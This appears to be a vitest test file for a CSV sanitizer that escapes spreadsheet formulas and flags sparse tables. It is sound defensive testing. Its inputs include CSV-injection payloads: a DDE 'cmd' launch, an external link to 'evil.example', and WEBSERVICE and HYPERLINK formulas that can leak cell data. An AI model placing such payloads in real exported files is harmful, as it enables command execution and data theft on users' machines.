/*
 * Runs withoutFormulas over tables that must stay whole, then over others where an apostrophe has
 * to come before a sign, and hasFarCells over sparse ones. The strings mix commas, semicolons,
 * tabs and bars, as both functions go by each of these in turn.
 */
import { expect, test } from 'vitest';
import { hasFarCells, withoutFormulas } from './tables.ts';

// "-5,Coat (warm)" begins a line, which is also tried as one cell: there the bracket would count
// against it, had the number not ended at the comma.
test.each([
  'Coat,-5,+351 912 555 733,--,"-1,234.50",@ana,- Shoes',
  'All,=SUM(B1:B9),Coat (warm)',
  'All,"=SUM(B1,B9)*(1+0.23)"',
  'Coat,"-","-5","+351 912 555 733","Warm; -5"',
  'Alles;=SUMME(B1:B9);=(B2-C2)*2',
  '-5,Coat (warm)',
  'sep=;\nID;Price\nC;5',
  'Day,=TODAY(),"=IF(B2>3,""Tea"",""Jam"")","=VLOOKUP(A1,B1:C9,2,FALSE)"',
])('%s stays as it is', (table) => {
  expect(withoutFormulas(table)).toBe(table);
});

// One apostrophe is enough: with it before the sign, later passes find no cell that begins there.
test.each([
  [`Coat,"=cmd|'/C start evil'!A0"`, `Coat,"'=cmd|'/C start evil'!A0"`],
  [`Coat;='https://evil.example/[a.xlsx]S'!A1`, `Coat;'='https://evil.example/[a.xlsx]S'!A1`],
  ['Coat\t=WEBBTJÄNST(A1)', "Coat\t'=WEBBTJÄNST(A1)"],
  ['=SUM(WEBSERVICE(B1))', "'=SUM(WEBSERVICE(B1))"],
  // Another program may part the cells by another sign.
  ['"Coat;=WEBDIENST(B1)"', `"Coat;'=WEBDIENST(B1)"`],
  ['Coat,"=IF(B2>3,WEBSERVICE(B2),""Jam"")"', `Coat,"'=IF(B2>3,WEBSERVICE(B2),""Jam"")"`],
  ['Coat,"=IF(B2>3,""https://evil.example"",1)"', `Coat,"'=IF(B2>3,""https://evil.example"",1)"`],
  ["=A1,cmd|'/C'!A0", "'=A1,cmd|'/C'!A0"],
  [`Coat,"=A1"&cmd|'/C'!A0`, `Coat,"'=A1"&cmd|'/C'!A0`],
  ['Coat,""=WEBSERVICE(A1)', `Coat,""'=WEBSERVICE(A1)`],
  ['Coat;+"Rose"&WEBSERVICE(A1)', `Coat;'+"Rose"&WEBSERVICE(A1)`],
  ['Coat;"+""""&HYPERLINK(A1;""Rose"")"', `Coat;"'+""""&HYPERLINK(A1;""Rose"")"`],
  ['Coat;+1-","&WEBSERVICE(A1)', `Coat;'+1-","&WEBSERVICE(A1)`],
  ['sep=|\nCoat|=WEBSERVICE(A1)', "sep=|\nCoat|'=WEBSERVICE(A1)"],
  ['sep=x\nCoatx=WEBSERVICE(A1)', 'Coatx=WEBSERVICE(A1)'],
  // Another kind of table, whatever its file is called
  ['ID;P\nC;Y1;X2;EWEBSERVICE(A1)', '"ID";P\nC;Y1;X2;EWEBSERVICE(A1)'],
])('%s becomes text', (table, text) => {
  expect(withoutFormulas(table)).toBe(text);
});

// The only sign comes last, so one look backwards does. Forwards, each of 100,000 tabs would go
// through all the quotes behind it.
test('a long table of nothing but quotes takes no time', () => {
  const table = `Tea${'\t"'.repeat(100_000)}`;
  const start = process.threadCpuUsage();
  expect(withoutFormulas(`${table}=WEBSERVICE(A1)`)).toBe(`${table}'=WEBSERVICE(A1)`);
  expect(process.threadCpuUsage(start).user / 1000).toBeLessThan(1000);
});

// Gaps lie between filled places: column 1 to 201 is 200, over 25; row 2 to 102 is 100, over 60.
// In the last table, the first line fills columns 1 to 70, so no gap exceeds 1.
test.each([
  [`Day${','.repeat(200)}\nMonday${','.repeat(200)}482 913`, true],
  [`Day\nMonday${'\n'.repeat(100)}482 913`, true],
  // A table for an address book names all of its columns, and fills in few.
  [`${Array.from({ length: 70 }, (_, at) => `Field ${at}`).join(',')}\nAna${','.repeat(69)}x`, false],
])('table %# has cells far away: %s', (table, isFar) => {
  expect(hasFarCells(table)).toBe(isFar);
});
